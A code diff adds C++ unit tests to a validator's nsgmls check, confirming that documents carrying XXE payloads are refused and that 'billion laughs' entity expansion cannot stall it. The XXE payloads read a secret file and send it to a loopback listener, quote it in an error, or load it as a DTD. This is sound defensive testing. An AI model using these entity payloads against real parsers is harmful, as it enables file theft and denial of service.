@@ -5,6 +5,15 @@
 
 #include "external/NsgmlsCheck.h"
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <chrono>
+#include <fstream>
+
 namespace vtl::test {
 namespace {
 
@@ -126,6 +135,125 @@ TEST_F(NsgmlsCheckTest, NeverStartsForADocumentTypeFromTheNetwork)
         EXPECT_TRUE(f.forced || !f.text.starts_with("An error occurred")) << f.text;
     EXPECT_TRUE(posted(result, "[nsgmls]").empty());
     EXPECT_FALSE(nsgmls.ran());
+}
+
+// A listener on 127.0.0.1 that records whether anything connected.
+class Listener {
+public:
+    Listener()
+    {
+        fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t size = sizeof address;
+        if (::bind(fd_, reinterpret_cast<sockaddr *>(&address), size) == 0 && ::listen(fd_, 4) == 0 &&
+            ::getsockname(fd_, reinterpret_cast<sockaddr *>(&address), &size) == 0)
+            port = ntohs(address.sin_port);
+    }
+    ~Listener() { ::close(fd_); }
+    bool reached() const
+    {
+        pollfd waiting{fd_, POLLIN, 0};
+        return ::poll(&waiting, 1, 0) == 1;
+    }
+    int port = 0;
+
+private:
+    int fd_ = -1;
+};
+
+// Documents that would have nsgmls send a file of the user's to an address, quote one in its
+// messages, or read one as their DTD are not given to it: a warning says why, no finding holds
+// the file's text, and nothing reaches the listener.
+TEST_F(NsgmlsCheckTest, ADocumentThatWouldReadOrSendAFileIsNotGivenToNsgmls)
+{
+    useNsgmls(u"/usr/bin/onsgmls");
+    TempDir dir;
+    const std::string secretPath = dir.file("secret.txt");
+    std::ofstream(secretPath) << "TOPSECRET-129";
+    const std::u16string secret = fromUtf8(secretPath);
+    const Listener listener;
+    ASSERT_GT(listener.port, 0);
+    const std::u16string address = u"http://127.0.0.1:" + fromUtf8(std::to_string(listener.port)) + u"/?";
+    const std::u16string fileEntity = u"<!ENTITY % f SYSTEM \"" + secret + u"\">";
+    const std::u16string send = u"<!ENTITY % g \"<!ENTITY &#37; h SYSTEM '&#104;" + address.substr(1) + u"%f;'>\">";
+    const std::u16string quote = u"<!ENTITY % g \"<!ENTITY &#37; h SYSTEM '/nonexistent/%f;'>\">";
+    const std::u16string asDtd = u"<!DOCTYPE HTML SYSTEM \"" + secret + u"\">";
+    const std::u16string html401 = u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" [";
+    const struct {
+        const char *what;
+        std::vector<std::u16string> lines;
+        const char *warning;
+    } cases[] = {
+        {"sent to an address",
+         {u"<?xml version=\"1.0\"?>", u"<!DOCTYPE svg [", fileEntity, send, u"%g; %h;", u"]>", u"<svg/>"},
+         "its internal subset declares the external entity \"f\""},
+        {"quoted in a message",
+         {u"<?xml version=\"1.0\"?>", u"<!DOCTYPE svg [", quote, u"%g; %h;", u"]>", u"<svg/>"},
+         "its document type declaration holds a reference (\"&\" or \"%\") in the text of \"g\""},
+        {"HTML 4.01 with an entity of a file", {html401, fileEntity, u"%f;", u"]>", u"<title>t</title>"},
+         "its internal subset declares the external entity \"f\""},
+        {"read as the DTD", {asDtd, u"<title>t</title>"}, "its document type declaration names \""},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        std::vector<std::u16string_view> views(c.lines.begin(), c.lines.end());
+        const int32_t job = newTextJob(6, {});
+        for (std::u16string_view line : views)
+            VTLSetStringW(job, VTL_JS_APPEND_TEXT, std::u16string(line).c_str());
+        const int32_t result = VTLRunJob(nullptr, validator, job, 0);
+        const auto warnings = posted(result, "nsgmls was not run on this document: ");
+        ASSERT_EQ(warnings.size(), 1u);
+        EXPECT_NE(warnings[0].find(c.warning), std::string::npos) << warnings[0];
+        EXPECT_TRUE(warnings[0].starts_with("warning ")) << warnings[0];
+        EXPECT_TRUE(posted(result, "[nsgmls]").empty());
+        for (const Finding &f : findings(result))
+            EXPECT_EQ(f.text.find("TOPSECRET"), std::string::npos) << f.text;
+    }
+    EXPECT_FALSE(listener.reached());
+}
+
+// Entities nested to make a text of a billion words do not hold the check for nsgmls's time-out.
+TEST_F(NsgmlsCheckTest, NestedEntitiesDoNotHoldTheCheck)
+{
+    useNsgmls(u"/usr/bin/onsgmls");
+    options().nsgmls.timeout = 20;
+    std::vector<std::u16string> lines{u"<?xml version=\"1.0\"?>", u"<!DOCTYPE lolz [", u"<!ENTITY lol \"lol\">"};
+    for (int level = 1; level <= 9; ++level) {
+        std::u16string previous = level == 1 ? u"lol" : u"lol" + fromUtf8(std::to_string(level - 1));
+        std::u16string line = u"<!ENTITY lol" + fromUtf8(std::to_string(level)) + u" \"";
+        for (int i = 0; i < 10; ++i)
+            line += u"&" + previous + u";";
+        lines.push_back(line + u"\">");
+    }
+    lines.insert(lines.end(), {u"]>", u"<lolz>&lol9;</lolz>"});
+    const int32_t job = newTextJob(6, {});
+    for (const std::u16string &line : lines)
+        VTLSetStringW(job, VTL_JS_APPEND_TEXT, line.c_str());
+    const auto start = std::chrono::steady_clock::now();
+    const int32_t result = VTLRunJob(nullptr, validator, job, 0);
+    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(2));
+    EXPECT_THAT(posted(result, "nsgmls was not run on this document: "),
+                ElementsAre("warning -1:-1 nsgmls was not run on this document: its document type declaration holds a "
+                            "reference (\"&\" or \"%\") in the text of \"lol1\", through which nsgmls could read files "
+                            "or build a text without bound."));
+}
+
+// An internal subset of plain declarations is no reason to keep nsgmls away: it reads the
+// document off the network, and its findings come as ever.
+TEST_F(NsgmlsCheckTest, AnInternalSubsetOfPlainDeclarationsIsChecked)
+{
+    useNsgmls(u"/usr/bin/onsgmls");
+    const int32_t result =
+        run({.lines = {u"<?xml version=\"1.0\"?>",
+                       u"<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" "
+                       u"\"http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd\" [",
+                       u"<!ENTITY ns_svg \"http://www.w3.org/2000/svg\">", u"<!ATTLIST svg extra CDATA #IMPLIED>",
+                       u"]>",
+                       u"<svg xmlns=\"&ns_svg;\" extra=\"x\" width=\"1\" height=\"1\"><blink/></svg>"}});
+    EXPECT_TRUE(posted(result, "nsgmls was not run").empty());
+    EXPECT_THAT(posted(result, "[nsgmls]"), Contains("error 6:61 [nsgmls] element \"blink\" undefined"));
 }
 
 TEST_F(NsgmlsCheckTest, ATimeOutIsOneForcedError)
